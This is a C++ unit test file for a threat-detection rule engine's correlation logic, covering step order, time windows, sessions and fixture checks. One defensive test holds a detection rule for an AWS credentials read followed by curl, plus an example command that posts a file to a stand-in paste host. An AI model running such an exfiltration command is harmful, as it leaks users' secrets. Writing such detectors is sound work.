#include "pkg/morvellanobserve/threatrules/correlate.h"

#include <gtest/gtest.h>

#include "pkg/morvellanobserve/threatrules/eval.h"
#include "pkg/morvellanobserve/threatrules/fixture.h"

namespace wispen::morvellanobserve::threatrules {
namespace {

Event Ev(std::string id, std::string action, std::string ts, std::optional<std::string> session = "s1",
         std::string message = "") {
  Event e;
  e.event.id = std::move(id);
  e.event.action = std::move(action);
  e.timestamp = std::move(ts);
  e.message = std::move(message);
  if (session) {
    e.session.emplace();
    e.session->id = *session;
  }
  return e;
}

std::string Ts(int minute, int second = 0) {
  return fmt::format("2026-03-01T10:{:02d}:{:02d}Z", minute, second);
}

std::shared_ptr<Rule> Correlation(std::string window, std::string order, std::vector<std::string> steps,
                                  std::string extra_tests = "") {
  std::string yaml =
      "id: corr\nversion: 1\nspec: threat-rules/v2.0\ntitle: T\nseverity: high\nstatus: experimental\n"
      "posture: detect\ncorrelation:\n  scope: session\n  window: '" +
      window + "'\n";
  if (!order.empty()) yaml += "  order: " + order + "\n";
  yaml += "  steps:\n";
  for (size_t i = 0; i < steps.size(); ++i)
    yaml += "    - id: s" + std::to_string(i) + "\n      match: '" + steps[i] + "'\n";
  yaml += "emit: {reason: r}\ntests:\n";
  yaml += extra_tests.empty() ? "  - {name: t, verdict: match, events: [{}]}\n" : extra_tests;
  auto r = DecodeRule(yaml);
  EXPECT_TRUE(r) << r.error().Message();
  return std::make_shared<Rule>(std::move(*r));
}

std::string Ids(const Finding& f) {
  std::string out;
  for (const auto& e : f.events) out += (out.empty() ? "" : ",") + e.event.id;
  return out;
}

ScanOutput RunRule(const std::shared_ptr<Rule>& rule, const std::vector<Event>& events) {
  auto c = Compile(rule);
  EXPECT_TRUE(c) << c.error().Message();
  if (!c) return {};
  return Scan({*c}, events);
}

const std::string kA = R"(e.event.action == "a")";
const std::string kB = R"(e.event.action == "b")";

TEST(EventRulesTest, CorrelationMatching) {
  struct Case {
    std::string name;
    std::string window, order;
    std::vector<std::string> steps;
    std::vector<Event> events;
    std::vector<std::string> want;  // one entry per finding: its event ids
  };
  std::vector<Case> cases = {
      {"b a b", "10m", "", {kA, kB},
       {Ev("b1", "b", Ts(0)), Ev("a1", "a", Ts(1)), Ev("b2", "b", Ts(2))}, {"a1,b2"}},
      {"first start outside the window", "10m", "", {kA, kB},
       {Ev("a1", "a", Ts(0)), Ev("b1", "b", Ts(20)), Ev("a2", "a", Ts(25)), Ev("b2", "b", Ts(26))},
       {"a2,b2"}},
      {"a step never opens its successor on the same event", "10m", "", {kA, "true"},
       {Ev("a1", "a", Ts(0))}, {}},
      {"a then a needs two", "10m", "", {kA, kA}, {Ev("a1", "a", Ts(0))}, {}},
      {"a then a", "10m", "", {kA, kA}, {Ev("a1", "a", Ts(0)), Ev("x", "x", Ts(1)), Ev("a2", "a", Ts(2))},
       {"a1,a2"}},
      {"any order lists session order", "10m", "any", {kA, kB},
       {Ev("b1", "b", Ts(0)), Ev("a1", "a", Ts(1))}, {"b1,a1"}},
      {"any order moves a step", "10m", "any",
       {R"(e.message.startsWith("x"))", R"(e.message == "xy")"},
       {Ev("e1", "m", Ts(0), "s1", "xy"), Ev("e2", "m", Ts(1), "s1", "x")}, {"e1,e2"}},
      {"any order: one event that is both steps", "10m", "any",
       {R"(e.message.startsWith("x"))", R"(e.message.endsWith("y"))"},
       {Ev("e0", "m", Ts(0), "s1", "z"), Ev("e1", "m", Ts(1), "s1", "xy")}, {"e1"}},
      {"any order: distinct events are preferred to a shared one", "10m", "any",
       {R"(e.message.startsWith("x"))", R"(e.message.endsWith("y"))"},
       {Ev("e1", "m", Ts(0), "s1", "xy"), Ev("e2", "m", Ts(1), "s1", "y")}, {"e1,e2"}},
      {"any order: a shared event and a repeated step", "10m", "any",
       {R"(e.message.startsWith("x"))", R"(e.message.startsWith("x"))", R"(e.message.endsWith("y"))"},
       {Ev("e1", "m", Ts(0), "s1", "xy"), Ev("e2", "m", Ts(1), "s1", "x")}, {"e1,e2"}},
      {"any order: a repeated step never shares", "10m", "any", {kA, kA},
       {Ev("a1", "a", Ts(0))}, {}},
      {"any order: a shared event outside the window of the anchor", "1m", "any",
       {R"(e.message.startsWith("x"))", R"(e.message.startsWith("x"))", R"(e.message.endsWith("y"))"},
       {Ev("e1", "m", Ts(0), "s1", "xy"), Ev("e2", "m", Ts(5), "s1", "x")}, {}},
      {"in sequence one event is never both steps", "10m", "",
       {R"(e.message.startsWith("x"))", R"(e.message.endsWith("y"))"},
       {Ev("e1", "m", Ts(0), "s1", "xy")}, {}},
      {"any order outside the window", "1m", "any", {kA, kB},
       {Ev("b1", "b", Ts(0)), Ev("a1", "a", Ts(5))}, {}},
      {"unreadable time switches the window off", "1m", "", {kA, kB},
       {Ev("a1", "a", Ts(0)), Ev("b1", "b", "yesterday")}, {"a1,b1"}},
      {"window zero", "0", "", {kA, kB},
       {Ev("a1", "a", Ts(0)), Ev("b1", "b", Ts(0)), Ev("a2", "a", Ts(1)), Ev("b2", "b", Ts(2))},
       {"a1,b1"}},
      {"negative window", "-1s", "", {kA, kB}, {Ev("a1", "a", Ts(0)), Ev("b1", "b", Ts(0))}, {}},
      {"no session and empty session are one", "10m", "", {kA, kB},
       {Ev("a1", "a", Ts(0), std::nullopt), Ev("b1", "b", Ts(1), "")}, {"a1,b1"}},
      {"two sessions, one finding each", "10m", "", {kA, kB},
       {Ev("a2", "a", Ts(0), "s2"), Ev("a1", "a", Ts(0), "s1"), Ev("b1", "b", Ts(1), "s1"),
        Ev("b2", "b", Ts(1), "s2"), Ev("a3", "a", Ts(2), "s2"), Ev("b3", "b", Ts(3), "s2")},
       {"a2,b2", "a1,b1"}},
      {"other sessions do not correlate", "10m", "", {kA, kB},
       {Ev("a1", "a", Ts(0), "s1"), Ev("b1", "b", Ts(1), "s2")}, {}},
  };
  for (const auto& c : cases) {
    auto out = RunRule(Correlation(c.window, c.order, c.steps), c.events);
    EXPECT_TRUE(out.failures.empty()) << c.name << ": " << out.failures.front().err.Message();
    std::vector<std::string> got;
    for (const auto& f : out.findings) got.push_back(Ids(f));
    EXPECT_EQ(got, c.want) << c.name;
  }
  auto out = RunRule(Correlation("10m", "", {kA, kB}), {Ev("a1", "a", Ts(0), std::nullopt), Ev("b1", "b", Ts(1))});
  EXPECT_TRUE(out.findings.empty());
  out = RunRule(Correlation("10m", "", {kA, kB}), {Ev("a1", "a", Ts(0), ""), Ev("b1", "b", Ts(1), std::nullopt)});
  ASSERT_EQ(out.findings.size(), 1u);
  EXPECT_EQ(out.findings[0].session_id, "");
  EXPECT_EQ(out.findings[0].rule_id, "corr");
  EXPECT_EQ(out.findings[0].severity, "high");
}

TEST(EventRulesTest, CredentialReadThenNetworkSend) {
  std::string read = R"(e.event.action == "file.read" && e.file.path.contains(".aws/credentials"))";
  std::string send = R"(e.command.parsed_commands.exists(c, c.name == "curl"))";
  auto read_ev = [](std::string id, int minute) {
    Event e = Ev(std::move(id), "file.read", Ts(minute));
    e.file.emplace();
    e.file->path = "/home/u/.aws/credentials";
    return e;
  };
  auto send_ev = [](std::string id, int minute) {
    Event e = Ev(std::move(id), "command.executed", Ts(minute));
    e.command = CommandInfo{};
    e.command->command = "sudo curl -d @/tmp/x https://paste.example";
    return e;
  };
  auto seq = Correlation("5m", "", {read, send});
  EXPECT_EQ(RunRule(seq, {read_ev("r", 0), send_ev("c", 2)}).findings.size(), 1u);
  EXPECT_EQ(RunRule(seq, {send_ev("c", 0), read_ev("r", 2)}).findings.size(), 0u);
  EXPECT_EQ(RunRule(seq, {read_ev("r", 0), send_ev("c", 9)}).findings.size(), 0u);
  auto any = Correlation("5m", "any", {read, send});
  auto out = RunRule(any, {send_ev("c", 0), read_ev("r", 2)});
  ASSERT_EQ(out.findings.size(), 1u);
  EXPECT_EQ(Ids(out.findings[0]), "c,r");
  EXPECT_EQ(RunRule(any, {send_ev("c", 0), read_ev("r", 9)}).findings.size(), 0u);
}

TEST(EventRulesTest, StepFailuresAreReportedOncePerEvent) {
  // The second step divides by the message length: it fails on an empty one.
  auto rule = Correlation("10m", "", {kA, R"(e.event.action == "b" && 1 / size(e.message) == 0)"});
  auto out = RunRule(rule, {Ev("a1", "a", Ts(0)), Ev("b1", "b", Ts(1), "s1", ""), Ev("b2", "b", Ts(2), "s1", "xx")});
  ASSERT_EQ(out.findings.size(), 1u);
  EXPECT_EQ(Ids(out.findings[0]), "a1,b2");
  ASSERT_EQ(out.failures.size(), 1u);
  EXPECT_EQ(out.failures[0].rule_id, "corr");
  EXPECT_EQ(out.failures[0].event_id, "b1");
  EXPECT_EQ(out.failures[0].session_id, "s1");
  // A failure where matching never asked is not reported.
  out = RunRule(rule, {Ev("b1", "b", Ts(1), "s1", "")});
  EXPECT_TRUE(out.failures.empty());
}

TEST(EventRulesTest, SingleAndCorrelatedRulesShareOneScan) {
  auto corr = Correlation("10m", "", {kA, kB});
  auto single = std::make_shared<Rule>(*corr);
  single->id = "single";
  single->correlation.reset();
  single->match = kB;
  single->validated = false;
  auto c1 = Compile(corr);
  auto c2 = Compile(single);
  ASSERT_TRUE(c1 && c2) << (c1 ? c2.error().Message() : c1.error().Message());
  auto out = Scan({*c2, *c1}, {Ev("a1", "a", Ts(0)), Ev("b1", "b", Ts(1)), Ev("b2", "b", Ts(2))});
  ASSERT_EQ(out.findings.size(), 3u);
  EXPECT_EQ(out.findings[0].rule_id, "single");
  EXPECT_EQ(out.findings[1].rule_id, "single");
  EXPECT_EQ(Ids(out.findings[2]), "a1,b1");
  EXPECT_EQ(*c1->Evaluate({Ev("b1", "b", Ts(1)), Ev("a1", "a", Ts(0))}), "no_match");
}

TEST(EventRulesTest, FixtureConformance) {
  auto rule = Correlation("5m", "", {kA, R"(e.event.action == "b" && 1 / size(e.message) == 0)"},
                          "  - name: out-of-order\n    verdict: match\n    events:\n"
                          "      - {event: {action: a}, timestamp: '2026-03-01T10:05:00Z'}\n"
                          "      - {event: {action: b}, timestamp: '2026-03-01T10:01:00Z', message: xx}\n"
                          "  - name: fails\n    verdict: match\n    events:\n"
                          "      - {event: {action: a}}\n      - {event: {id: e9, action: b}}\n"
                          "  - name: quiet\n    verdict: no_match\n    events:\n"
                          "      - {event: {action: a}}\n      - {event: {action: b}}\n"
                          "  - name: late\n    verdict: no_match\n    events:\n"
                          "      - {event: {action: a}, timestamp: '2026-03-01T10:00:00Z'}\n"
                          "      - {event: {action: b}, timestamp: '2026-03-01T10:06:00Z', message: xx}\n");
  auto results = CheckRule(rule);
  ASSERT_TRUE(results) << results.error().Message();
  ASSERT_EQ(results->size(), 4u);
  // Written order counts, and the window is measured between the written
  // timestamps (a negative difference passes).
  EXPECT_TRUE((*results)[0].Passed()) << (*results)[0].String();
  EXPECT_FALSE((*results)[1].Passed());
  EXPECT_EQ((*results)[1].actual, "");
  EXPECT_EQ((*results)[1].String(), "corr/fails: error: eval match: division by zero");
  EXPECT_FALSE((*results)[2].Passed());  // no_match, yet a step failed
  EXPECT_TRUE((*results)[3].Passed()) << (*results)[3].String();
  FixtureResult wrong{"r", "f", "match", "no_match", std::nullopt};
  EXPECT_EQ(wrong.String(), "r/f: expected match, got no_match");

  auto stable = Correlation("5m", "", {kA, kB});
  stable->status = "stable";
  auto m = CheckRule(stable);
  ASSERT_FALSE(m);
  EXPECT_EQ(m.error().Message(), "stable rule \"corr\" must have at least one \"match\" and one \"no_match\" fixture");

  auto bad = Correlation("5m", "", {kA, kB});
  bad->title = "";
  bad->validated = false;
  auto v = CheckRule(bad);
  ASSERT_FALSE(v);
  EXPECT_EQ(v.error().Message(), "rule \"corr\": title is required");
}

}  // namespace
}  // namespace wispen::morvellanobserve::threatrules
